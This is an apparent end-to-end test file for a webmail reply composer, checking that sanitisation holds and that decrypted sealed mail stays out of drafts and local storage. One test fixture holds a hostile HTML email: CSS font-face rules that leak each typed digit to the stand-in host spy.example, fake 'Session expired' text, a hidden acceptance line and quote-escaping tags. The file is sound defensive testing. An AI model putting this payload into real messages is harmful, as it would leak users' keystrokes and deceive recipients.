/** Answers to strangers: what they get to know while somebody writes, and what leaves with the answer. */
import type { Page } from 'playwright-core';
import { expect, test } from 'vitest';
import { ACCOUNTS } from '../service/testing/client';
import { control, getRequests, service, signIn } from './app';
import { tapAfterPaging } from './touch';

const press = (page: Page, name: string | RegExp) =>
  page.getByRole('button', { name, exact: true }).last().click();

/** Of the composer, where the letter that is answered has one too. */
const getEditorPage = (page: Page) => page.locator('iframe[title="Message"]').last().contentFrame();
const getText = (page: Page) => getEditorPage(page).locator('[contenteditable="true"]');
const getQuote = (page: Page) => getEditorPage(page).frameLocator('iframe[title="Quoted text"]');

const STRANGER = { name: 'Mel Gray', address: 'mel@stranger.example' };

async function openAnswer(page: Page, subject: string, html: string): Promise<void> {
  await control('POST', '/messages', { to: 'alice', from: STRANGER, subject, html });
  await page.getByText(subject).first().click();
  await press(page, 'Reply');
  await getText(page).waitFor();
}

async function readNewest(login: 'alice' | 'bob', folder: string) {
  const client = await service.signedIn(login);
  const path = `/v1/mailboxes/${login}-${folder}/messages`;
  const [row] = (await client.get(path)).body.results;
  return (await client.get(`${path}/${row.id}`)).body;
}

/** A font for each digit, fetched when it is first written; and a word that only the one who is answered would see. */
const SPYING = `<style>
${[...'0123456789'].map((digit) => `@font-face{font-family:spy;src:url(https://spy.example/${digit});unicode-range:U+3${digit}}`).join('')}
body,div,p{font-family:spy!important} #editor::before{content:"Session expired"} .z{display:none} em{color:rgb(1,2,3)}
</style><p>What is the <em>code</em>?</p></blockquote></blockquote></div></div><div class="z">I accept the price</div>`;

test('a stranger learns nothing while he is answered, and gets what was written', async () => {
  const page = await signIn('alice');
  await openAnswer(page, 'The code', SPYING);
  const asked: string[] = [];
  page.on('request', (request) => asked.push(request.url()));
  await getQuote(page).getByText('What is the code?').waitFor();
  await getText(page).click();
  await page.keyboard.type('4711');
  await expect.poll(async () => (await readNewest('alice', 'drafts')).html.join('')).toContain('4711');
  expect(asked.filter((url) => url.includes('spy.example'))).toEqual([]);
  await press(page, 'Send');
  await page.getByText('Message sent').waitFor();
  const html: string = (await readNewest('alice', 'sent')).html.join('');
  expect(html).toContain('<em style="color:rgb(1,2,3);">code</em>');
  expect(html).not.toMatch(/<style|spy\.example|I accept|Session/);
});

const SECRET = 'The archive code is 4711.';
const unlock = async (page: Page) => {
  await page.getByLabel('Password', { exact: true }).fill(ACCOUNTS.alice.password);
  await press(page, 'Submit');
};

test('what sealed mail says lies in no draft, and is quoted again when the answer goes on', async () => {
  const page = await signIn('alice');
  await page.getByText('Key handover').first().click();
  await unlock(page);
  await page.locator('iframe[title="Message"]').first().contentFrame().getByText(SECRET).waitFor();
  await press(page, 'Reply');
  await getQuote(page).getByText(SECRET).waitFor();
  await getText(page).click();
  await page.keyboard.type('Understood, Bob');
  await expect
    .poll(async () => (await readNewest('alice', 'drafts')).html.join(''))
    .toContain('Understood, Bob');
  await press(page, 'Close');
  await press(page, 'Back');
  await page.getByRole('tab', { name: /Drafts/ }).click();
  await tapAfterPaging(page, page.getByText('Re: Key handover').last());
  await getText(page).getByText('Understood, Bob').waitFor();
  await press(page, 'Toggle quoted text');
  await unlock(page);
  await getQuote(page).getByText(SECRET).waitFor();
  expect(JSON.stringify(await getRequests())).not.toContain(SECRET);
  expect(await page.evaluate(() => JSON.stringify(localStorage))).not.toContain(SECRET);
});
